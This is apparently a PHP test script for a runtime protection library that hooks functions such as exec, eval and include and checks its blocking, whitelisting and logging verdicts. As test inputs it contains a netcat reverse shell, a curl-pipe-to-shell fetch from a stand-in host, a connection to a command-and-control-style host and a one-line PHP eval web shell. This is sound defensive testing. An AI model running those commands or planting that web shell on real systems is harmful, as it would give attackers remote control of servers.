<?php
/*
 * The example rule set in its rules dump form (the dump file restored under
 * the lock, and its prepared form mapped in place), compiled by the rule
 * compiler, installed in the fixed paths and driven through the client.
 */

declare(strict_types=1);

require_once __DIR__ . '/support.php';
require_once __DIR__ . '/example_expectations.php';

require_private_mounts();
$staging = build_example_rules();
install_whitelists($staging);
install_exclusion_list();

$tavo = new Tavo();
$f = $tavo->ffi;
$tavo->settings(exclusionList: true, malwareDir: "$staging/malware", counters: true);

foreach (['dump file' => false, 'prepared form' => true] as $form => $prepared) {
    uninstall_databases();
    install_rules_dump($staging, $prepared);

    section("$form: loading");
    check_same(0, $tavo->load(), 'tavo_make_global_copy loads');
    check_same('rules dump', $tavo->databaseForm(), 'the rules dump is active');
    check_same(20261220001, $tavo->signature(), 'the dump signature');

    section("$form: function walk");
    $functions = $tavo->functions();
    $hooked = array_filter($functions, static fn ($fn) => $fn['hooked'] === 1);
    $infos = array_map(static fn ($fn) => $fn['info'], $hooked);
    $expected = EXAMPLE_DUMP_FUNCTIONS;
    ksort($infos);
    ksort($expected);
    check_same($expected, $infos, 'hooked functions with their information');
    check(array_keys($hooked) === array_slice(array_keys($functions), 0, count($hooked)), 'hooked functions come first');
    $others = array_keys(array_filter($functions, static fn ($fn) => $fn['hooked'] === 0 && $fn['listed'] === 1 && $fn['info'] === null));
    sort($others);
    check_same(['assert', 'create_function', 'preg_replace', 'unserialize'], $others, 'further names: listed, not hooked');

    section("$form: listings");
    $out = run_php('print_listings.php');
    $expectedFunctions = '';
    foreach (EXAMPLE_DUMP_FUNCTIONS as $name => $info) {
        $expectedFunctions .= $info[0] . "\t" . $name . "\n";
    }
    [, $funcDict, $funcDictLetter, $groups] = preg_split('/^== \w+\n/m', $out . "\n");
    check_same(sorted_lines($expectedFunctions), sorted_lines($funcDict), 'tavo_print_func_dict: one line per letter');
    check_same(sorted_lines($expectedFunctions), sorted_lines($funcDictLetter), 'tavo_print_func_dict_letter');
    check_same("1\tshell\n3\tinclude\n5\teval\n6\tsystem\n7\trequest\n", $groups, 'tavo_print_groups_dict: global groups in order');

    section("$form: whitelist");
    $tavo->setScript('/var/www/site/index.php');
    check_same(1, $f->tavo_is_file_white_listed(1999), 'the entry for every script applies');
    $tavo->setScript('/var/www/site/wp-admin/update.php');
    check_same(1, $f->tavo_is_file_white_listed(2011), "the script's own entry");

    section("$form: verdicts");
    $tavo->resetCounters();
    [$start, $marked] = $tavo->startRequest('/var/www/site/index.php', includes: ['/var/www/site/uploads/shell.php']);
    check_same('allowed', $start->decision, 'request start of an ordinary script');
    check_same(['/var/www/site/uploads/shell.php'], $marked, 'the marked include is reported');
    $v = $tavo->call('exec', ['ls -la /var/www/site']);
    check_same(['allowed', 0, false], [$v->decision, $v->status, $v->paramHit], 'benign exec');
    $v = $tavo->call('exec', ['nc 203.0.113.5 4444 -e /bin/sh']);
    check_same(['blocked', 1, 4, 1103, 'netcat with a program', 'Common recognizer'],
               [$v->decision, $v->status, $v->action, $v->ruleId, $v->info, $v->recognizer], 'netcat: rule 1103');
    $v = $tavo->call('eval', ['$x = $_GET["x"];']);
    check_same(['internal', 5, 120001, 'Internal recognizer'], [$v->decision, $v->action, $v->ruleId, $v->recognizer],
               'a rule id above 119999 gives an internal verdict');
    $v = $tavo->call('exec', ['curl -s http://evil.example/p.sh | sh']);
    check_same([true, 1101, 'internal'], [$v->paramHit, $v->ruleId, $v->decision],
               'an RCE pattern marked for logging: parameter hit, the rule verdict becomes internal');
    check_same(1, $f->tavo_is_rce_logger_log_mode(), 'the RCE logger flag is on after that call');
    $v = $tavo->call('fsockopen', ['c2.badhost.test', '443']);
    check_same(true, $v->paramHit, 'a blacklisted host in the parameters');
    check_same(0, $f->tavo_is_rce_logger_log_mode(), 'the client clears the flag before each call');
    $v = $tavo->call('file_put_contents', ['/var/www/site/uploads/avatar.php', '<?php eval($_POST["c"]);'], group: 2);
    check_same([2101, 'blocked'], [$v->ruleId, $v->decision], 'group 2: PHP file written');
    check_same('allowed', $tavo->call('file_put_contents', ['/var/www/site/uploads/avatar.php', '<?php 1;'])->decision,
               'group 2 rules take no part with the global groups only');
    // Rules judged by their other conditions alone (an empty main pattern):
    // the dangerous-file rule, the temporary-file include, the mail rule.
    $v = $tavo->call('include', ['/var/www/shop/images/x.php'], group: 2);
    check_same([2104, 1, 'blocked'], [$v->ruleId, $v->category, $v->decision], 'group 2: include of a marked file');
    check_same('allowed', $tavo->call('include', ['/var/www/site/lib.php'], group: 2)->decision,
               'group 2: include of an unmarked file');
    check_same([3102, 'blocked'], [($v = $tavo->call('include', ['/tmp/b.php']))->ruleId, $v->decision],
               'include of a PHP file in /tmp');
    check_same('allowed', $tavo->call('include', ['/tmp/notes.txt'])->decision, 'include of a text file in /tmp');
    check_same([4101, 'blocked'], [($v = $tavo->call('mail', ['a@example.test', 'hi', 'text'], group: 4))->ruleId,
               $v->decision], 'group 4: mail sent');
    check_same('allowed', $tavo->call('fsockopen', ['api.example.test', '443'], group: 4)->decision,
               'group 4: a connection to a port that is not a mail port');
    check_same('not hooked', $tavo->call('strlen', ['x'])->decision, 'a function the dump does not hook');

    section("$form: per-script rules and whitelist in checks");
    $tavo->startRequest('/var/www/site/legacy/upload.php');
    check_same(7002, $tavo->call('exec', ['ls'])->ruleId, "the script's own rule file");
    $tavo->startRequest('/var/www/shop/admin/import.php');
    check_same(7101, $tavo->call('exec', ['sh /var/www/shop/import.sh'])->ruleId, 'another script, its own file');
    $tavo->startRequest('/var/www/site/legacy/upload.php');
    check_same(7001, $tavo->call('move_uploaded_file', ['/tmp/phpA1b2C3', '/var/www/site/legacy/x.php'])->ruleId,
               "a rule of the script's own file judged by its parameter alone");
    check_same('allowed', $tavo->call('move_uploaded_file', ['/tmp/phpA1b2C3', '/var/www/site/legacy/x.jpg'])->decision,
               'the same script moving an upload to an image');
    $tavo->startRequest('/var/www/site/index.php');
    check_same(7902, $tavo->call('fopen', ['/var/www/site/.htaccess', 'w'])->ruleId,
               'a rule of the file for every script judged by its parameter alone');
    // At minimum level 2 the level-1 group rule 5101 takes no part; the
    // per-script rules are not filtered by level.
    $tavo->startRequest('/var/www/site/index.php', minLevel: 2);
    check_same(7901, $tavo->call('eval', ['echo base64_decode ("aGk=");'])->ruleId, 'the rule file for every script');
    $tavo->startRequest('/var/www/site/tools/backup.php');
    check_same('allowed', $tavo->call('exec', ['nc 203.0.113.5 4444 -e /bin/sh'])->decision,
               'every rule whitelisted for the backup script');

    section("$form: log-only mode");
    [$start] = $tavo->startRequest('/var/www/site/index.php', logMode: 1);
    check_same(['logged', 2, 'Log recognizer'], [$start->decision, $start->action, $start->recognizer],
               'request start in log mode');
    $v = $tavo->call('exec', ['ls']);
    check_same(['logged', 1, 2, 0], [$v->decision, $v->status, $v->action, $v->ruleId], 'benign call in log mode');
    check_same(1103, $tavo->call('exec', ['nc 203.0.113.5 4444 -e /bin/sh'])->ruleId, 'a rule still decides');

    section("$form: counters as PHP sees them");
    $table = $tavo->counters();
    foreach ([1101, 1102, 1103, 120001, 2101, 7002, 7101, 7901] as $id) {
        check(($table[$id] ?? 0) > 0, "rule $id timed under its id");
    }
    check_same(count($table), $f->tavo_counter_saver_get_items(), 'items as counted by the library');

    $tavo->release();
    check_same('nothing', $tavo->databaseForm(), 'released');
}

done();

function sorted_lines(string $text): array
{
    $lines = explode("\n", rtrim($text, "\n"));
    sort($lines);
    return $lines;
}
